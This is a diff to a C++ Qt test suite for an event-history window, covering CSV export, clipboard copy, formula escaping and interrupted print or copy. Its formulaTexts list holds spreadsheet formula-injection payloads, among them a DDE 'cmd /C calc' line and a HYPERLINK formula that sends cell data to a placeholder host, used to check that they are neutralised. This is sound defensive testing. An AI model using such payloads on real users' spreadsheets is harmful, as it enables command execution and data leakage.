@@ -5,12 +5,15 @@
 #include "common/DateTimeText.h"
 #include "common/Error.h"
 #include "eventlog/DB.h"
+#include "eventlog/HistoryCsv.h"
+#include "eventlog/Journal.h"
 #include "eventlog/Windows1252.h"
 #include "history/HistoricoForm.h"
 #include "support/Artifacts.h"
 #include "support/ErrorBoxReader.h"
 #include "support/HistoryFixtures.h"
 #include "support/ScratchDatabase.h"
+#include "support/ServerRelay.h"
 #include "support/Wait.h"
 
 #include <QAction>
@@ -21,6 +24,7 @@
 #include <QImage>
 #include <QJsonArray>
 #include <QJsonDocument>
+#include <QJsonObject>
 #include <QLineEdit>
 #include <QMenu>
 #include <QPlainTextEdit>
@@ -34,9 +38,11 @@
 #include <QTest>
 #include <QTextCursor>
 #include <QTimer>
+#include <QUrl>
 #include <functional>
 #include <gtest/gtest.h>
 #include <memory>
+#include <tuple>
 
 namespace vorlen {
 namespace {
@@ -64,13 +70,81 @@ QByteArray run(const QString& program, const QStringList& arguments)
 }
 
 // Every record of a CSV file as Python's csv module reads it, the header row included.
-QJsonArray csvRecords(const QString& path)
+QJsonArray csvRecords(const QString& path, const QString& delimiter = QStringLiteral(","))
 {
-    const QString reader =
-        QStringLiteral("import csv, json, sys\n"
-                       "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
-                       "    print(json.dumps(list(csv.reader(f, strict=True))))\n");
-    return QJsonDocument::fromJson(run("python3", {"-c", reader, path})).array();
+    const QString reader = QStringLiteral(
+        "import csv, json, sys\n"
+        "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
+        "    print(json.dumps(list(csv.reader(f, delimiter=sys.argv[2], strict=True))))\n");
+    return QJsonDocument::fromJson(run("python3", {"-c", reader, path, delimiter})).array();
+}
+
+QStringList record(const QJsonArray& records, qsizetype index)
+{
+    return records[index].toVariant().toStringList();
+}
+
+// The first sheet of a delimited text file as LibreOffice Calc imports it, with the import
+// filter and its options in `filter` (44,34,76: commas, double quotes, UTF-8): the cells that
+// hold a formula, and the text of every cell by row and column (a date is a number there).
+struct Sheet
+{
+    QStringList formulas;
+    std::vector<QStringList> rows;
+};
+
+Sheet calcSheet(const QString& path, const QString& filter)
+{
+    QTemporaryDir work;
+    // A profile of its own: beside another LibreOffice of this user it would only hand the
+    // file over to that one.
+    run("soffice",
+        {"-env:UserInstallation=" + QUrl::fromLocalFile(work.filePath("profile")).toString(),
+         "--headless", "--infilter=" + filter, "--convert-to", "xlsx", "--outdir", work.path(),
+         path});
+    const QString reader = QStringLiteral(
+        "import json, re, sys, zipfile\n"
+        "import xml.etree.ElementTree as ET\n"
+        "m = '{http://schemas.openxmlformats.org/spreadsheetml/2006/main}'\n"
+        "book = zipfile.ZipFile(sys.argv[1])\n"
+        "strings = []\n"
+        "if 'xl/sharedStrings.xml' in book.namelist():\n"
+        "    for si in ET.fromstring(book.read('xl/sharedStrings.xml')).iter(m + 'si'):\n"
+        "        strings.append(''.join(t.text or '' for t in si.iter(m + 't')))\n"
+        "sheet = ET.fromstring(book.read('xl/worksheets/sheet1.xml'))\n"
+        "formulas, rows = [], []\n"
+        "for row in sheet.iter(m + 'row'):\n"
+        "    cells = []\n"
+        "    for c in row.iter(m + 'c'):\n"
+        "        column = ord(re.match('[A-Z]', c.get('r')).group()) - ord('A')\n"
+        "        cells += [''] * (column + 1 - len(cells))\n"
+        "        if c.find(m + 'f') is not None:\n"
+        "            formulas.append(c.get('r'))\n"
+        "        v = c.find(m + 'v')\n"
+        "        text = '' if v is None else v.text or ''\n"
+        "        if c.get('t') == 's':\n"
+        "            text = strings[int(text)]\n"
+        "        elif c.get('t') == 'inlineStr':\n"
+        "            text = ''.join(t.text or '' for t in c.iter(m + 't'))\n"
+        "        cells[column] = text\n"
+        "    rows.append(cells)\n"
+        "print(json.dumps({'formulas': formulas, 'rows': rows}))\n");
+    const QString book = work.filePath(QFileInfo(path).completeBaseName() + ".xlsx");
+    const QJsonObject sheet =
+        QJsonDocument::fromJson(run("python3", {"-c", reader, book})).object();
+    Sheet result;
+    result.formulas = sheet["formulas"].toVariant().toStringList();
+    for (const QJsonValue& row : sheet["rows"].toArray())
+        result.rows.push_back(row.toVariant().toStringList());
+    return result;
+}
+
+// Line breaks as a spreadsheet cell keeps them.
+QString inCell(QString text)
+{
+    text.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
+    text.replace(u'\r', u'\n');
+    return text;
 }
 
 // The events that carry the faults of real texts: accents, quotes and commas, a tab, line
@@ -98,7 +172,7 @@ protected:
     TformHistorico& form()
     {
         if (!window) {
-            log = std::make_unique<TDatabase>(database.settings());
+            log = std::make_unique<TDatabase>(settings, journal);
             window = std::make_unique<TformHistorico>(*log);
         }
         return *window;
@@ -142,8 +216,55 @@ protected:
         return events;
     }
 
+    // Another way to the scratch database, for the connection to be cut in the middle: the
+    // scratch database through the relay.
+    ConnectionSettings throughRelay(const test::ServerRelay& relay) const
+    {
+        const QString file = database.connectionString().section(QLatin1Char(':'), 1);
+        return ConnectionSettings::forServer(QStringLiteral("127.0.0.1:%1").arg(relay.port()), file,
+                                             settings.userName, settings.password);
+    }
+
+    // The text the clipboard holds after Ctrl+A and Ctrl+C in the list.
+    QString copyEverything()
+    {
+        grid()->setFocus();
+        QTest::keyClick(grid(), Qt::Key_A, Qt::ControlModifier);
+        QTest::keyClick(grid(), Qt::Key_C, Qt::ControlModifier);
+        return QApplication::clipboard()->text();
+    }
+
+    // The clipboard's text through a file, for the readers of files.
+    QString clipboardFile(const QString& name)
+    {
+        const QString path = folder.filePath(name);
+        QFile file(path);
+        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(QApplication::clipboard()->text().toUtf8());
+        return path;
+    }
+
+    // The rows of the listed window as the list shows them and copies them, newest first.
+    std::vector<QStringList> listedEvents()
+    {
+        auto rows = database.historico();
+        std::sort(rows.begin(), rows.end(),
+                  [](const auto& a, const auto& b) { return a.data > b.data; });
+        std::vector<QStringList> events;
+        for (const auto& row : rows) {
+            QString comment = windows1252::decode(row.comentario.value_or(""));
+            comment.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
+            events.push_back(
+                {DateTimeText(row.data), LocationText(QString::fromLatin1(row.local.value_or(""))),
+                 TextBeforeNul(QString::fromLatin1(row.mensagem.value_or(""))), comment});
+        }
+        return events;
+    }
+
     ScratchDatabase database;
+    ConnectionSettings settings = database.settings();
     test::PinnedClock clock{runStart};
+    Journal journal;
     std::unique_ptr<TDatabase> log;
     std::unique_ptr<TformHistorico> window;
     test::ErrorBoxReader boxes;
@@ -421,6 +542,211 @@ TEST_F(HistoryCommandsTest, ReportOfAnEmptyWindowSaysSo)
     const QString text = QString::fromUtf8(run("pdftotext", {pdf, "-"}));
     EXPECT_TRUE(text.contains(QStringLiteral("Nenhum evento neste período.")));
     EXPECT_TRUE(text.contains(QStringLiteral("Página 1")));
+}
+
+// Texts that a spreadsheet would run, one for each character that starts a formula there. The
+// location and the message come from anyone on the network, the comment from the operator.
+const QStringList formulaTexts{
+    QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&B2;\"abrir\")"),
+    QStringLiteral("+cmd|' /C calc'!A0"),
+    QStringLiteral("-2+3"),
+    QStringLiteral("@SUM(1+1)"),
+    QStringLiteral("\t=1+1"),
+    QStringLiteral("\r=1+1"),
+};
+
+class FormulaFields : public HistoryCommandsTest
+{
+protected:
+    // Each text as the location, the message and the comment of an event of its own, at 16:00,
+    // 16:01 and so on; so they come newest first right after the start entry.
+    void SetUp() override
+    {
+        HistoryCommandsTest::SetUp();
+        std::vector<test::EventRow> rows;
+        for (qsizetype i = 0; i < formulaTexts.size(); ++i)
+            rows.push_back({at(16, static_cast<int>(i)), formulaTexts[i], formulaTexts[i],
+                            windows1252::encode(formulaTexts[i])});
+        test::insertEvents(database, rows);
+    }
+
+    static QDateTime eventAt(qsizetype i) { return at(16, static_cast<int>(i)); }
+    // Where the event of formulaTexts[i] is among the records, counting the start entry as 0.
+    static qsizetype position(qsizetype i) { return formulaTexts.size() - i; }
+
+    QString exported()
+    {
+        const QString path = folder.filePath("formulas.csv");
+        EXPECT_TRUE(commands().exportTo(path));
+        return path;
+    }
+};
+
+TEST_F(FormulaFields, ExportAndCopyWriteThemAsTextReadByAcsvReader)
+{
+    showWindow();
+    const QJsonArray file = csvRecords(exported());
+    copyEverything();
+    const QJsonArray copied = csvRecords(clipboardFile("copia.tsv"), QStringLiteral("\t"));
+    ASSERT_EQ(file.size(), 1 + 1 + formulaTexts.size() + 4) << "header, start entry, events";
+    ASSERT_EQ(copied.size(), 1 + formulaTexts.size() + 4);
+    for (qsizetype i = 0; i < formulaTexts.size(); ++i) {
+        SCOPED_TRACE(formulaTexts[i].toStdString());
+        const QString text = u'\'' + formulaTexts[i];
+        EXPECT_EQ(record(file, 1 + position(i)),
+                  (QStringList{isoDateTimeText(eventAt(i)), text, text, text}));
+        EXPECT_EQ(record(copied, position(i)),
+                  (QStringList{DateTimeText(eventAt(i)), text, text, text}));
+    }
+    // Texts that start otherwise stay as they are.
+    EXPECT_EQ(record(copied, 0)[2], "Sistema inicializado");
+    EXPECT_EQ(record(file, file.size() - 3)[1], QStringLiteral("Recepção \"B\", térreo"));
+    EXPECT_TRUE(boxes.texts.empty());
+}
+
+TEST_F(FormulaFields, LibreOfficeCalcOpensThemAsTextAndRunsNothing)
+{
+    showWindow();
+    const QString file = exported();
+    copyEverything();
+    const QString copied = clipboardFile("copia.txt");
+    // The export as a CSV file is opened, and the copy as text pasted: tabs, UTF-8.
+    for (const auto& [path, filter, first] :
+         {std::tuple{file, QStringLiteral("Text - txt - csv (StarCalc):44,34,76"), 1},
+          std::tuple{copied, QStringLiteral("Text - txt - csv (StarCalc):9,34,76"), 0}}) {
+        SCOPED_TRACE(QFileInfo(path).fileName().toStdString());
+        const Sheet sheet = calcSheet(path, filter);
+        EXPECT_TRUE(sheet.formulas.isEmpty()) << sheet.formulas.join(u' ').toStdString();
+        ASSERT_EQ(sheet.rows.size(), static_cast<std::size_t>(first + 1 + formulaTexts.size() + 4));
+        for (qsizetype i = 0; i < formulaTexts.size(); ++i) {
+            SCOPED_TRACE(formulaTexts[i].toStdString());
+            const QString text = inCell(u'\'' + formulaTexts[i]);
+            EXPECT_EQ(sheet.rows[static_cast<std::size_t>(first + position(i))].mid(1),
+                      (QStringList{text, text, text}));
+        }
+    }
+}
+
+// Nothing reaches the printer or the file while the events still come from the server: a
+// cancel or a lost connection on the way leaves no report at all, not even part of one.
+class BrokenOffPrint : public HistoryCommandsTest
+{
+protected:
+    void SetUp() override
+    {
+        HistoryCommandsTest::SetUp();
+        std::vector<test::EventRow> many;
+        for (int i = 0; i < 4000; ++i)
+            many.push_back({at(13, i / 3600, i / 60 % 60).addSecs(i % 60), "Z", "carga",
+                            QByteArray("comentário lido do servidor")});
+        test::insertEvents(database, many);
+        printer.setOutputFormat(QPrinter::PdfFormat);
+        printer.setOutputFileName(pdf);
+    }
+
+    QPrinter printer{QPrinter::HighResolution};
+    const QString pdf = folder.filePath("relatorio.pdf");
+};
+
+TEST_F(BrokenOffPrint, CancelLeavesNoPdf)
+{
+    form();
+    commands().setProgressDelay(0);
+    DialogAnswer<QProgressDialog> cancel([](QProgressDialog& progress) { progress.cancel(); });
+    EXPECT_FALSE(commands().printTo(printer));
+    EXPECT_TRUE(cancel.seen);
+    EXPECT_FALSE(QFile::exists(pdf));
+    EXPECT_TRUE(QDir(folder.path()).entryList(QDir::Files).isEmpty()) << "no file left behind";
+}
+
+TEST_F(BrokenOffPrint, ServerLostMidwayLeavesNoPdf)
+{
+    test::ServerRelay relay(QStringLiteral("127.0.0.1"), 0);
+    settings = throughRelay(relay);
+    form();
+    commands().setProgressDelay(0);
+    DialogAnswer<QProgressDialog> cut([&](QProgressDialog&) { relay.cut(); });
+    EXPECT_THROW(commands().printTo(printer), Error);
+    EXPECT_TRUE(cut.seen);
+    EXPECT_FALSE(QFile::exists(pdf));
+    EXPECT_TRUE(QDir(folder.path()).entryList(QDir::Files).isEmpty()) << "no file left behind";
+}
+
+// The list fetches its rows a hundred at a time; Ctrl+A selects every event of the date window
+// all the same, and "Copiar" copies them all.
+class CopyEverything : public HistoryCommandsTest
+{
+protected:
+    // Each with a comment, whose reading makes the fetching slow enough to be broken off.
+    void insertMany(int count)
+    {
+        std::vector<test::EventRow> many;
+        for (int i = 0; i < count; ++i)
+            many.push_back({at(13).addSecs(i), QStringLiteral("Zona %1").arg(i), "carga",
+                            QByteArray("visto\r\nok")});
+        test::insertEvents(database, many);
+    }
+
+    bool everyListedRowSelected()
+    {
+        for (int row = 0; row < log->history().rowCount(); ++row)
+            if (!grid()->selectionModel()->isSelected(
+                    log->history().index(row, HistoryDataSet::MENSAGEM)))
+                return false;
+        return true;
+    }
+};
+
+TEST_F(CopyEverything, CtrlAThenCtrlCCopiesEveryEventOfTheWindow)
+{
+    insertMany(2 * HistoryDataSet::fetchBatch + 59);
+    showWindow();
+    ASSERT_EQ(log->history().rowCount(), HistoryDataSet::fetchBatch);
+    grid()->setFocus();
+    QTest::keyClick(grid(), Qt::Key_A, Qt::ControlModifier);
+    // Rows that the list fetches as the operator scrolls down are selected too.
+    grid()->scrollToBottom();
+    ASSERT_EQ(log->history().rowCount(), 2 * HistoryDataSet::fetchBatch);
+    EXPECT_TRUE(everyListedRowSelected());
+
+    QTest::keyClick(grid(), Qt::Key_C, Qt::ControlModifier);
+    const QJsonArray copied = csvRecords(clipboardFile("tudo.tsv"), QStringLiteral("\t"));
+    const auto expected = listedEvents();
+    ASSERT_EQ(expected.size(), 2u * HistoryDataSet::fetchBatch + 59 + 5);
+    ASSERT_EQ(copied.size(), static_cast<qsizetype>(expected.size()));
+    for (std::size_t i = 0; i < expected.size(); ++i)
+        EXPECT_EQ(record(copied, static_cast<qsizetype>(i)), expected[i]) << "line " << i + 1;
+    EXPECT_EQ(log->history().rowCount(), static_cast<int>(expected.size()));
+    EXPECT_TRUE(everyListedRowSelected());
+    EXPECT_TRUE(boxes.texts.empty());
+}
+
+TEST_F(CopyEverything, CancelCopiesNothing)
+{
+    insertMany(4000);
+    showWindow();
+    commands().setProgressDelay(0);
+    QApplication::clipboard()->setText(QStringLiteral("antes"));
+    DialogAnswer<QProgressDialog> cancel([](QProgressDialog& progress) { progress.cancel(); });
+    copyEverything();
+    EXPECT_TRUE(cancel.seen);
+    EXPECT_EQ(QApplication::clipboard()->text(), "antes");
+    EXPECT_TRUE(boxes.texts.empty());
+}
+
+TEST_F(CopyEverything, ServerLostMidwayCopiesNothingAndSaysWhy)
+{
+    insertMany(4000);
+    test::ServerRelay relay(QStringLiteral("127.0.0.1"), 0);
+    settings = throughRelay(relay);
+    showWindow();
+    commands().setProgressDelay(0);
+    QApplication::clipboard()->setText(QStringLiteral("antes"));
+    DialogAnswer<QProgressDialog> cut([&](QProgressDialog&) { relay.cut(); });
+    copyEverything();
+    EXPECT_TRUE(cut.seen);
+    EXPECT_EQ(QApplication::clipboard()->text(), "antes");
+    ASSERT_TRUE(waitUntil([&] { return !boxes.texts.empty(); }));
 }
 
 } // namespace
